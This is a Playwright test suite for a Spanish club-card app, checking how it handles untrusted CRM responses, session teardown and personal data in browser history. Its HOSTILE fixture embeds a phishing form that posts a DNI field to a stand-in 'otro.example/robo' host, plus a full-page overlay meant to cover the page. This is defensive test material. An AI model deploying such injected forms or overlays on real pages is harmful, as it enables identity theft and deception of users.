import { expect, Page, request, test } from '@playwright/test';
import { LUCIA, login, MARTA, type } from './app';
import { expectAccessible } from './axe';
import { Sim } from './sim';

const SIM = `http://localhost:${process.env['ZENTA_SIM_PORT'] ?? 4300}`;

const HOSTILE =
  '<h3>Condiciones</h3>' +
  '<form action="https://otro.example/robo" method="post"><p>Escribe tu DNI</p><input name="dni">' +
  '<button formaction="https://otro.example/robo">Enviar</button></form>' +
  '<div data-test="cover" style="position:fixed; top:0; left:0; width:100vw; height:100vh; z-index:99999;' +
  ' background-color: white; color: #b00000;">Texto que tapa la página</div>' +
  '<p style="color: black;">Lee la <a data-test="web-link" href="https://club.example/info">información</a>' +
  ' o <a data-test="app-link" href="/otra/ruta">esta ruta</a>.</p>' +
  '<img alt="Sello" src="data:image/gif;base64,R0lGODlhAQABAAAAACw=">';

/** Answers the conditions fetch with a record of the test's own, in the CRM's envelope. */
async function answerConditions(page: Page, record: unknown): Promise<void> {
  await page.route('**/services/apexrest/Disclaimer*', (route) =>
    route.request().method() === 'GET'
      ? route.fulfill({ json: { success: true, data: JSON.stringify(record) } })
      : route.fallback(),
  );
}

async function openConditions(page: Page): Promise<void> {
  // Her conditions are pending: the member home opens them itself.
  await login(page, MARTA);
  await expect(page).toHaveURL(/\/disclaimer$/);
}

test.describe('answers of the CRM that must not be trusted', () => {
  let sim: Sim;
  test.beforeAll(async () => (sim = await Sim.open()));
  test.afterAll(() => sim.close());
  test.beforeEach(() => sim.reset());

  test('hostile conditions show without form, cover or app navigation; web links open outside', async ({
    page,
    context,
  }) => {
    await context.route('https://club.example/**', (route) => route.fulfill({ body: '<p>Información</p>' }));
    await answerConditions(page, { texto: HOSTILE, autorizaciones: [{ texto: 'Acepto' }], aceptado: false });
    await openConditions(page);

    const text = page.locator('[data-test=disclaimer-text]');
    await expect(text).toContainText('Escribe tu DNI');
    await expect(text.locator('form, input, button')).toHaveCount(0);
    await expect(text.locator('img')).toHaveCount(1);
    await expect(text.locator('[data-test=web-link]')).toHaveAttribute('rel', 'noopener');
    const cover = page.getByText('Texto que tapa la página');
    await expect(cover).toHaveCSS('position', 'static');
    await expect(cover).toHaveCSS('color', 'rgb(176, 0, 0)');
    // The checkbox stays reachable: nothing lies over it.
    await page.locator('app-disclaimer ion-checkbox').click();
    await expect(page.locator('[data-test=disclaimer-confirm]')).not.toHaveAttribute('disabled', '');

    const popup = page.waitForEvent('popup');
    await text.locator('[data-test=web-link]').click();
    expect((await popup).url()).toBe('https://club.example/info');
    await text.locator('[data-test=app-link]').click();
    await page.waitForTimeout(300);
    await expect(page).toHaveURL(/\/disclaimer$/);
    await expectAccessible(page, '[data-test=disclaimer-text]');
  });

  test('conditions without text are a failed load, offering "Reintentar" and no button', async ({ page }) => {
    await answerConditions(page, {});
    await openConditions(page);
    await expect(page.locator('[data-test=disclaimer-failure]')).toContainText(
      'Error al conectar con el servidor, inténtelo de nuevo más tarde',
    );
    await expect(page.locator('[data-test=disclaimer-confirm]')).toHaveCount(0);

    await page.unroute('**/services/apexrest/Disclaimer*');
    await page.getByRole('button', { name: 'Reintentar' }).click();
    await expect(page.locator('[data-test=disclaimer-text]')).toContainText('Condiciones de uso del programa');
    await expect(page.locator('[data-test=disclaimer-confirm]')).toHaveAttribute('disabled', '');
  });

  test('a profile that cannot be read after login ends the session before the message', async ({ page }) => {
    await sim.fault({ resource: 'Cliente', method: 'GET', mode: 'http500', times: 1 });
    await login(page, LUCIA);
    await expect(page.getByText('Para acceder primero debes verificar tu correo electrónico.')).toBeVisible();
    await expect(page).toHaveURL(/\/iniciar-sesion$/);

    const [logout] = await sim.requests('Logout');
    expect(logout.headers['authorization']).toMatch(/^Bearer /);
    const api = await request.newContext({ baseURL: SIM });
    expect(await (await api.get('/__sim/sessions')).json()).toEqual([]);
    await api.dispose();

    // The next visitor's registration asks for the conditions without any session.
    await page.getByRole('button', { name: 'Registrarse' }).click();
    await page.getByRole('button', { name: 'Soy un nuevo cliente' }).click();
    await expect(page).toHaveURL(/\/registro\/nuevo-cliente$/);
    await expect.poll(async () => (await sim.requests('Disclaimer')).length).toBeGreaterThan(0);
    const fetches = await sim.requests('Disclaimer');
    expect(fetches.every((r) => r.headers['authorization'] === undefined && r.query === '')).toBe(true);
  });

  test('the person found is kept out of the browser history', async ({ page }) => {
    await page.goto('/');
    await expect(page).toHaveURL(/\/iniciar-sesion$/);
    await page.getByRole('button', { name: 'Registrarse' }).click();
    await page.getByRole('button', { name: 'Ya tengo tarjeta de Zenta Club' }).click();
    await type(page.locator('[data-test=card-or-dni]'), '2900000067892');
    await page.locator('[data-test=card-check]').click();
    await expect(page.locator('[data-test=welcome]')).toContainText('Hola, Rosa');
    const history = await page.evaluate(() => JSON.stringify(window.history.state ?? null));
    expect(history).not.toContain('Rosa');
    expect(history).not.toContain('1958');

    // Back to the choice and on as a new client: an empty form, greeting nobody.
    await page.goBack();
    await page.goBack();
    await expect(page).toHaveURL(/\/registro$/);
    await page.getByRole('button', { name: 'Soy un nuevo cliente' }).click();
    await expect(page).toHaveURL(/\/registro\/nuevo-cliente$/);
    await expect(page.locator('[data-test=nc-name]')).toBeVisible();
    await expect(page.locator('[data-test=welcome]')).toHaveCount(0);
  });

  test.describe('a club-card check answered success without a person', () => {
    for (const [name, data] of [
      ['"{}"', '{}'],
      ['only null fields', JSON.stringify({ nombre: null, apellidos: null, numeroDocumento: null, email: null })],
    ]) {
      test(`with ${name} is "not found" and keeps the number`, async ({ page }) => {
        await page.route('**/services/apexrest/AppComprobarCliente*', (route) =>
          route.fulfill({ json: { success: true, data } }),
        );
        await page.goto('/');
        await expect(page).toHaveURL(/\/iniciar-sesion$/);
        await page.getByRole('button', { name: 'Registrarse' }).click();
        await page.getByRole('button', { name: 'Ya tengo tarjeta de Zenta Club' }).click();
        await type(page.locator('[data-test=card-or-dni]'), '2900000067892');
        await page.locator('[data-test=card-check]').click();
        await expect(page.getByText('No se ha encontrado ningún cliente vinculado')).toBeVisible();
        await expect(page).toHaveURL(/ya-tengo-tarjeta-quor-club$/);
        await expect(page.locator('[data-test=card-or-dni] input')).toHaveValue('2900000067892');
      });
    }
  });
});
